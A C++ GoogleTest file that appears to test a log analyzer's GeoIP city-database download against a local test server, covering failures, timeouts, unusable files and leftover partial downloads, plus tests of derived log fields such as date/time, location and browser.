  std::vector<std::string> data_files() {
    std::vector<std::string> names;
    for (const auto& item : std::filesystem::directory_iterator(data.path)) {
      std::string name = item.path().filename().string();
      if (name != "Languages" && name != "SearchEngines" && name != "Spiders" && name != "Worms") names.push_back(name);
    }
    // The directory is listed in no particular order, so the names are sorted to be comparable
    // with a fixed list.
    std::sort(names.begin(), names.end());
    return names;
  }
  std::string database() { return data.file(geoip_database_file_name); }
};

// A download server on loopback offering served as the city database
// (dropped: the connection closes after that many bytes of it).
struct download_run : console_run {
  // Without a file to serve the folder stays empty and the peer answers that there is no such
  // file. The folder is filled before the peer starts, so the file is there for the first request.
  // A negative dropped leaves the option out and the file is sent whole; 0 would already close the
  // connection before its first byte.
  explicit download_run(const std::string& served_file = "", int dropped = -1) {
    std::filesystem::create_directory(served.file("geoip"));
    if (!served_file.empty()) write_file(served.file("geoip/GeoIPCity-532.dat"), served_file);
    std::vector<std::string> words = {served.path};
    if (dropped >= 0) words.insert(words.end(), {"drop-after", std::to_string(dropped)});
    server = std::make_unique<python_peer_process>("http_peer.py", words);
  }
  // Reads the peer's log, one line for each request: the path, a blank, and the Host header it
  // came with. The log belongs to the peer, so this needs a server that has not been reset.
  std::vector<std::string> requests() {
    std::vector<std::string> lines;
    std::ifstream log(server->file("requests"));
    for (std::string line; std::getline(log, line);) lines.push_back(line);
    return lines;
  }

  // Declared before the peer, so the peer is gone before the folder it serves from is removed.
  scratch_folder served;
  std::unique_ptr<python_peer_process> server;
};

// The sample cities in a file of exactly the expected size, 14155778 bytes. prepare_geoip_database
// goes by the size, so a smaller file with the same cities would be refused as a download.
const std::string whole_edition = city_database(sample_cities, size_t(geoip_database_file_size));

}  // namespace

TEST(Location, BuildDownloadsAMissingOrWrongSizedDatabaseWhole) {
  download_run r(whole_edition);
  ASSERT_PEER_STARTED(*r.server);
  thread_struct* ctx = r.ctx();
  r.use_server(r.server->address());

  prepare_geoip_database(ctx);
  EXPECT_FALSE(has_error(ctx)) << r.error_text();
  EXPECT_EQ(read_file(r.database()), whole_edition);
  // A download that succeeds writes nothing to the console.
  EXPECT_EQ(r.console(), "");
  EXPECT_EQ(r.requests(), std::vector<std::string>{"/geoip/GeoIPCity-532.dat " + r.server->address()});
  EXPECT_EQ(location_of(r, "10.1.2.3").location, "Germany/Bayern/Munich");

  // A whole file is not asked for again.
  prepare_geoip_database(ctx);
  // Still one request: a file of the right size is settled without asking the server.
  EXPECT_EQ(r.requests().size(), 1u);
  // One of another size is replaced.
  write_file(r.database(), "an older edition");
  prepare_geoip_database(ctx);
  EXPECT_FALSE(has_error(ctx)) << r.error_text();
  EXPECT_EQ(read_file(r.database()), whole_edition);
  // The old file is replaced and nothing else is left beside the new one, neither a partial
  // download nor a copy.
  EXPECT_EQ(r.data_files(), std::vector<std::string>{geoip_database_file_name});

  // Without the option, or without the location field (a log scan is not
  // asked at all), nothing is fetched.
  std::filesystem::remove(r.database());
  r.t->profile("look_up_location_with_geoip false");
  prepare_geoip_database(ctx);
  // The option goes back on and the location field is taken away instead, so each of the two
  // conditions is shown to prevent the download without the other.
  ctx->config->look_up_location_with_geoip = true;
  ctx->run_state->log_field_indices[special_location] = -1;
  prepare_geoip_database(ctx);
  EXPECT_FALSE(std::filesystem::exists(r.database()));
  // The first download and the replacement of the older edition; the last two calls added none.
  EXPECT_EQ(r.requests().size(), 2u);
  EXPECT_EQ(r.console(), "");
}

// A download that cannot be had leaves the build going and the data
// directory as it was, and says so in one line.
TEST(Location, FailedDownloadKeepsWhatIsThereAndSaysWhyOnce) {
  struct failure_case {
    const char* name;
    std::string served;  // the file the server offers
    int dropped;         // bytes sent before the connection closes; -1: all
    bool server_set;
    bool server_stopped;
    const char* why;
  };
  // A smaller edition an administrator placed there.
  const std::string own_edition = city_database(sample_cities);
  // The text offered as the wrong size is 24 characters long, which is the number the message must
  // give. The dropped connection closes after 100000 bytes of a file announced as 14155778. The
  // first case names no server although a peer is running, and the fourth names one that has been
  // stopped.
  const failure_case cases[] = {
      {"no server", "", -1, false, false, "no download server is set (GEOIP_DOWNLOAD_SERVER"},
      {"wrong size", "not the expected edition", -1, true, false, "offers 24 bytes"},
      {"dropped connection", whole_edition, 100000, true, false, "sent 100000 of the 14155778 bytes"},
      {"server stopped", "", -1, true, true, "could not be downloaded from http://127.0.0.1:"},
      {"not found", "", -1, true, false, "No such file /geoip/GeoIPCity-532.dat"},
  };
  for (const failure_case& c : cases) {
    // Each failure is tried with and without a file in place, because the file decides how the
    // message ends and what the location fields read afterwards.
    for (bool file_there : {false, true}) {
      SCOPED_TRACE(std::string(c.name) + (file_there ? ", a file there" : ", no file"));
      download_run r(c.served, c.dropped);
      ASSERT_PEER_STARTED(*r.server);
      thread_struct* ctx = r.ctx();
      // Taken before the peer may be stopped, since its object no longer exists after the reset.
      std::string address = r.server->address();
      if (c.server_stopped) r.server.reset();
      if (c.server_set) r.use_server(address);
      if (file_there) write_file(r.database(), own_edition);

      prepare_geoip_database(ctx);
      EXPECT_FALSE(has_error(ctx)) << r.error_text();
      std::string console = r.console();
      // Exactly one newline: the reason, the path and what follows from it are all in a single
      // line.
      EXPECT_EQ(std::count(console.begin(), console.end(), '\n'), 1) << console;
      EXPECT_NE(console.find(c.why), std::string::npos) << console;
      EXPECT_NE(console.find(r.database()), std::string::npos) << console;
      if (file_there) {
        EXPECT_EQ(read_file(r.database()), own_edition);
        EXPECT_NE(console.find("The file there, of " + std::to_string(own_edition.size()) +
                               " bytes and not the 14155778 of the expected edition, is used as it is."),
                  std::string::npos)
            << console;
        // A file of another size that the library can open goes on being used when no better one
        // can be had.
        EXPECT_EQ(location_of(r, "10.1.2.3").location, "Germany/Bayern/Munich");
        EXPECT_EQ(r.data_files(), std::vector<std::string>{geoip_database_file_name});
      } else {
        EXPECT_NE(console.find("The country, region, city and location fields read \"Unknown\"."), std::string::npos)
            << console;
        // The data directory is as empty as before, also where part of the file had already
        // arrived.
        EXPECT_EQ(r.data_files(), std::vector<std::string>{});
        EXPECT_EQ(location_of(r, "10.1.2.3").location, "Unknown/Unknown");
      }
    }
  }
}

TEST(Location, DownloadServerIsReachedAtItsAddressWhenTheNameDoesNotResolve) {
  download_run r(whole_edition);
  ASSERT_PEER_STARTED(*r.server);
  thread_struct* ctx = r.ctx();
  // The pause between attempts to resolve a name is shared by all tests. It is kept, set to 0 so
  // that the failing look-up does not wait, and put back after the second call and before that
  // call's results are checked.
  uint32_t pause = geoip_resolve_retry_pause_ms;
  geoip_resolve_retry_pause_ms = 0;
  // A name that no resolver answers.
  std::string name = "geoip mirror:" + std::to_string(r.server->port());
  // The name contains a blank and cannot be a host, but the port after it is the real one of the
  // peer. Once an address is given the connection therefore reaches it.
  r.use_server(name);
  prepare_geoip_database(ctx);
  EXPECT_NE(r.console().find("could not be downloaded"), std::string::npos) << r.console();
  EXPECT_FALSE(std::filesystem::exists(r.database()));

  // The address is an addition and does not replace the name. The name is still tried, and the
  // connection goes to this address because it does not resolve.
  set_language_variable(ctx, "GEOIP_DOWNLOAD_SERVER_ADDRESS", "127.0.0.1");
  prepare_geoip_database(ctx);
  geoip_resolve_retry_pause_ms = pause;
  EXPECT_FALSE(has_error(ctx)) << r.error_text();
  EXPECT_EQ(read_file(r.database()), whole_edition);
  // The Host header names the server as configured.
  EXPECT_EQ(r.requests(), std::vector<std::string>{"/geoip/GeoIPCity-532.dat " + name});
}

namespace {

// Bytes of the edition's size that are no GeoIP database.
std::string garbage_of_edition_size() {
  // Of the right size so that a check of the size lets it pass and just the attempt to open it can
  // show that it is no database.
  std::string bytes(size_t(geoip_database_file_size), '\0');
  // A fixed seed, and a generator whose numbers the C++ standard lays down, so the bytes are the
  // same in every run and a failure can be repeated.
  std::mt19937 random(532);
  for (char& byte : bytes) byte = static_cast<char>(random());
  return bytes;
}

}  // namespace

// A file of the right size that the library cannot open stops no build:
// one that came by download is removed at once, and one that an earlier
// download left (or anyone put there) is fetched again when a server is
// named; while it stays, the location fields read "Unknown" and one line
// says why.
TEST(Location, AFileTheLibraryCannotOpenIsNotKeptAndStopsNoBuild) {
  const std::string garbage = garbage_of_edition_size();
  const std::string unknown = "The country, region, city and location fields read \"Unknown\".";
  const std::string unusable =
      "The file there cannot be opened as a GeoIP city database, so the country, region, city and location "
      "fields read \"Unknown\".";
  const std::string removed =
      "The file received (14155778 bytes) is not a GeoIP city database that the GeoIP library can open, and was "
      "removed.";
  struct unusable_case {
    const char* name;
    bool file_there;      // the garbage, as an earlier download left it
    std::string served;   // empty: no server named
    std::vector<std::string> said;  // empty: nothing
    std::string city;
  };
  // The same bytes meet different ends. Received from a server they are removed again. Left by an
  // earlier download they stay until something better arrives: a second bad download is removed
  // and the old file kept, while the proper edition replaces it without a word.
  const unusable_case cases[] = {
      {"downloaded", false, garbage, {removed, unknown}, "Unknown"},
      {"left, no server", true, "", {"no download server is set", unusable}, "Unknown"},
      {"left, offered again", true, garbage, {removed, unusable}, "Unknown"},
      {"left, the edition offered", true, whole_edition, {}, "Munich"},
  };
  for (const unusable_case& c : cases) {
    SCOPED_TRACE(c.name);
    download_run r(c.served);
    ASSERT_PEER_STARTED(*r.server);
    thread_struct* ctx = r.ctx();
    // An empty served means that no server is named at all, and not that a server offers an empty
    // file.
    if (!c.served.empty()) r.use_server(r.server->address());
    if (c.file_there) write_file(r.database(), garbage);

    prepare_geoip_database(ctx);
    EXPECT_FALSE(has_error(ctx)) << r.error_text();
    std::string console = r.console();
    // No line at all where the download succeeds, and one where it does not, even when both the
    // received file and the one already there are unusable.
    EXPECT_EQ(std::count(console.begin(), console.end(), '\n'), c.said.empty() ? 0 : 1) << console;
    for (const std::string& text : c.said) EXPECT_NE(console.find(text), std::string::npos) << console;
    // Nothing downloaded stays unless the library opens it.
    if (c.file_there || c.city == "Munich") {
      EXPECT_EQ(r.data_files(), std::vector<std::string>{geoip_database_file_name});
      // The file is still the garbage exactly where no city can be read. The contents are compared
      // first and the check sees two truth values, so a failure does not print 14 million bytes.
      EXPECT_EQ(read_file(r.database()) == garbage, c.city == "Unknown");
    } else {
      EXPECT_EQ(r.data_files(), std::vector<std::string>{});
    }
    EXPECT_EQ(location_of(r, "10.1.2.3").city, c.city);
    EXPECT_FALSE(has_error(ctx)) << r.error_text();
  }
}

// A server that says nothing is given up after the read timeout, and one
// that trickles after the limit for the whole download, however steadily it
// sends; the line names what went wrong, and nothing stays behind.
TEST(Location, DownloadGivesUpOnAServerThatStallsAndSaysHow) {
  using then = stalling_http_peer::then;
  // Announces the full size of the edition, so a response that stops early is seen to be
  // incomplete.
  const std::string header = "HTTP/1.0 200 OK\r\nContent-Length: 14155778\r\n\r\n";
  struct stall_case {
    const char* name;
    std::string response;
    then after;
    std::string trickled;  // a byte every 20 ms
    uint32_t silence_milliseconds;
    uint32_t limit_milliseconds;
    const char* why;
  };
  // Each case makes the limit it tests short and the other long: 200 ms of silence against 600 s
  // for the whole, or 600 ms for the whole against 5 s of silence. At a byte every 20 ms, 500
  // bytes take ten seconds, far past the 0.6 allowed, while the peer is never silent for long.
  // Only a limit on the whole download can end those two cases.
  const stall_case cases[] = {
      {"says nothing", "", then::fall_silent, "", 200, 600000,
       "sent nothing for 0.2 seconds while /geoip/GeoIPCity-532.dat was requested"},
      {"falls silent in the body", header + std::string(5000, 'x'), then::fall_silent, "", 200, 600000,
       "sent nothing for 0.2 seconds"},
      {"trickles the body", header + "xy", then::trickle, std::string(500, 'x'), 5000, 600,
       "had not sent /geoip/GeoIPCity-532.dat whole within the 0.6 seconds allowed ("},
      {"trickles the header", "HTTP/1.0 200 OK\r\n", then::trickle, "X-Padding: " + std::string(500, 'x'), 5000,
       600, "within the 0.6 seconds allowed (0 bytes of it had come)"},
      {"closes at once", "", then::close, "", 5000, 600000,
       "closed the connection without answering the request for /geoip/GeoIPCity-532.dat"},
      {"speaks another protocol", "SSH-2.0-OpenSSH_9.2\r\n", then::close, "", 5000, 600000,
       "answered the request for /geoip/GeoIPCity-532.dat with \"SSH-2.0-OpenSSH_9.2\", which is not an HTTP status "
       "line"},
  };
  for (const stall_case& c : cases) {
    SCOPED_TRACE(c.name);
    // Both limits are shared by the whole program. They are set for this one call and put back
    // before the checks, so the run for the closed port and the tests after this one have the
    // usual values.
    socket_read_timeout_milliseconds = c.silence_milliseconds;
    geoip_download_limit_milliseconds = c.limit_milliseconds;
    console_run r;
    stalling_http_peer server(c.response, c.after, c.trickled);
    r.use_server(server.address());
    prepare_geoip_database(r.ctx());
    socket_read_timeout_milliseconds = 60000;
    geoip_download_limit_milliseconds = 600000;
    EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
    std::string console = r.console();
    EXPECT_EQ(std::count(console.begin(), console.end(), '\n'), 1) << console;
    EXPECT_NE(console.find(c.why), std::string::npos) << console;
    EXPECT_NE(console.find("fields read \"Unknown\""), std::string::npos) << console;
    EXPECT_EQ(r.data_files(), std::vector<std::string>{});
    // A server that failed is not asked a second time in the same call.
    EXPECT_EQ(server.requests(), 1);
  }
  // Nothing listens: the system's reason.
  console_run r;
  // A port on which nobody listens, so connecting fails at once and the message carries the
  // system's own reason.
  r.use_server("127.0.0.1:" + std::to_string(loopback_listener::closed_port()));
  prepare_geoip_database(r.ctx());
  EXPECT_NE(r.console().find("Unable to connect to the HTTP server 127.0.0.1 on port "), std::string::npos)
      << r.console();
  EXPECT_NE(r.console().find("(Connection refused)."), std::string::npos) << r.console();
}

// A download is written under a name of its own beside the database; one
// that a killed process left goes at the next build, one of a process that
// still runs stays.
TEST(Location, DownloadsThatKilledProcessesLeftAreRemoved) {
  download_run r(whole_edition);
  ASSERT_PEER_STARTED(*r.server);
  // Starts a program that ends at once and waits for it. Its number then belongs to a process that
  // certainly existed and has ended, which a made-up number could not promise.
  pid_t gone = -1;
  // An array and not a literal, because posix_spawn takes the arguments as pointers to changeable
  // characters.
  char true_program[] = "/bin/true";
  char* argv[] = {true_program, nullptr};
  ASSERT_EQ(posix_spawn(&gone, argv[0], nullptr, nullptr, argv, environ), 0);
  int status = 0;
  ASSERT_EQ(waitpid(gone, &status, 0), gone);
  // The name of a download in progress: a dot, the name of the database, ".download-", the process
  // number and a counter. The process number in it is what tells an abandoned download from one
  // still being written.
  const std::string prefix = std::string(".") + geoip_database_file_name + ".download-";
  const std::string abandoned = prefix + std::to_string(gone) + "-0";
  const std::string running = prefix + "1-0";  // process 1 runs as long as the machine does
  write_file(r.data.file(abandoned), "the first bytes of a download");
  write_file(r.data.file(running), "the first bytes of a download");

  r.use_server(r.server->address());
  prepare_geoip_database(r.ctx());
  EXPECT_FALSE(has_error(r.ctx())) << r.error_text();
  EXPECT_EQ(read_file(r.database()), whole_edition);
  // The download of the ended process is gone and the one of process 1 is still there. It is
  // listed first because the dot sorts before letters and digits.
  EXPECT_EQ(r.data_files(), (std::vector<std::string>{running, geoip_database_file_name}));
}

namespace {

// The names in the order of their indices, so comparing two such lists shows a field added,
// removed or moved.
std::vector<std::string> names_of(thread_struct* ctx) {
  std::vector<std::string> names;
  for (int32_t i = 0; i < log_field_count(ctx); ++i) names.push_back(log_field_at(ctx, i)->name.str());
  return names;
}

}  // namespace

TEST(DerivedFields, DateTimeAndCalendarFields) {
  struct date_case {
    const char* fields;
    bool date_time_derived;
    std::vector<const char*> bases;  // of date/time
  };
  // A format with a date and a time, or with a date alone, gets a date/time field derived from
  // what it has. One that brings its own date/time keeps it, and that field has no base.
  const date_case cases[] = {
      {"d date 1 0 \"\" t f f collapsed t time 2 0 \"\" t f f collapsed", true, {"d", "t"}},
      {"dt date/time 1 0 \"\" t f f collapsed", false, {}},
      {"d date 1 0 \"\" t f f collapsed", true, {"d"}},
  };
  for (const date_case& c : cases) {
    set_up_run r;
    thread_struct* ctx = r.ctx.get();
    ASSERT_TRUE(r.with(std::string("cb false lfi standard ") + c.fields + " field_end")) << r.error_text();
    int32_t date_time = r.run->log_field_indices[special_date_time];
    ASSERT_GE(date_time, 0);
    log_field_info* field = log_field_at(ctx, date_time);
    EXPECT_EQ(r.run->date_time_derived, c.date_time_derived) << c.fields;
    // No base is written as -1. The size of the list is asked first, so an empty or shorter one is
    // never indexed past its end.
    EXPECT_EQ(field->derived_from, c.bases.empty() ? -1 : find_log_field(ctx, c.bases[0])) << c.fields;
    EXPECT_EQ(field->derived_from2, c.bases.size() < 2 ? -1 : find_log_field(ctx, c.bases[1])) << c.fields;
    // The calendar fields hang on date/time in all three cases, whether that field was read from
    // the log or was itself derived.
    for (const char* calendar : {"hour of day", "day of week", "week of year", "day of year"}) {
      int32_t index = find_log_field(ctx, calendar);
      ASSERT_GE(index, 0) << calendar;
      EXPECT_EQ(log_field_at(ctx, index)->derived_from, date_time) << calendar;
      EXPECT_TRUE(log_field_at(ctx, index)->caseSensitive) << calendar;
    }
    EXPECT_EQ(find_log_field(ctx, "size"), -1);
  }
}

TEST(DerivedFields, FieldsDerivedFromReferrerHostAgentSizeAndPage) {
  set_up_run r;
  thread_struct* ctx = r.ctx.get();
  ASSERT_TRUE(r.with("cb true lfi standard "
                     "h host 1 0 . t f f collapsed "
                     "country flat 9 0 \"\" t f f collapsed "
                     "referrer url 2 0 \"\" t f f collapsed "
                     "agent agent 3 0 \"\" t f f collapsed "
                     "page page 4 0 / t f f collapsed "
                     "\"URL query\" flat 5 0 \"\" t f f collapsed "
                     "field_end"))
      << r.error_text();
  const int32_t* special = r.run->log_field_indices;
  struct derived_case {
    const char* name;
    const char* base;
    int32_t role;
  };
  const derived_case cases[] = {
      {"search phrase", "referrer", special_search_phrase}, {"referrer description", "referrer", special_referrer_description},
      {"domain description", "h", special_domain_description}, {"country", "h", special_country},
      {"location", "h", special_location},                 {"web browser", "agent", special_web_browser},
      {"spider", "agent", special_spider},                 {"file type", "page", special_file_type},
      {"worm", "page", special_worm},
  };
  // Checks each derived field from both sides: the field knows its base, and the table of roles
  // knows the field.
  for (const derived_case& c : cases) {
    int32_t index = find_log_field(ctx, c.name);
    ASSERT_GE(index, 0) << c.name;
    EXPECT_EQ(log_field_at(ctx, index)->derived_from, find_log_field(ctx, c.base)) << c.name;
    EXPECT_EQ(special[c.role], index) << c.name;
  }
  // A format's own "country" field takes the derived definition.
  log_field_info* country = log_field_at(ctx, find_log_field(ctx, "country"));
  // The format put the field at 9. The 0 shows that the derived definition has taken its place and
  // that no value is read from that column.
  EXPECT_EQ(country->index, 0);
  // The divider matches the way locations are put together, as in "Germany/Bayern/Munich".
  EXPECT_EQ(log_field_at(ctx, special[special_location])->hierarchyDividers, "/");
  EXPECT_EQ(special[special_query], find_log_field(ctx, "URL query"));
  EXPECT_EQ(special[special_alternative_page], -1);
  // The file name comes from no field of the line. It is marked with -2, which keeps it apart from
  // the -1 of a field without a base.
  EXPECT_EQ(log_field_at(ctx, special[special_log_filename])->derived_from, -2);
  int32_t size = find_log_field(ctx, "size");
  ASSERT_GE(size, 0);
  EXPECT_EQ(log_field_at(ctx, size)->index, 99999);

  std::vector<std::string> before = names_of(ctx);
  // The derived fields already exist from setting up the profile, so a second call must find them
  // all and add none. Names and order are compared, since the table of roles refers to fields by
  // index.
  create_derived_log_fields(ctx);
  ASSERT_FALSE(has_error(ctx)) << r.error_text();
  EXPECT_EQ(names_of(ctx), before);

  find_special_database_fields(ctx);
  EXPECT_FALSE(r.run->sessions_computable);
}
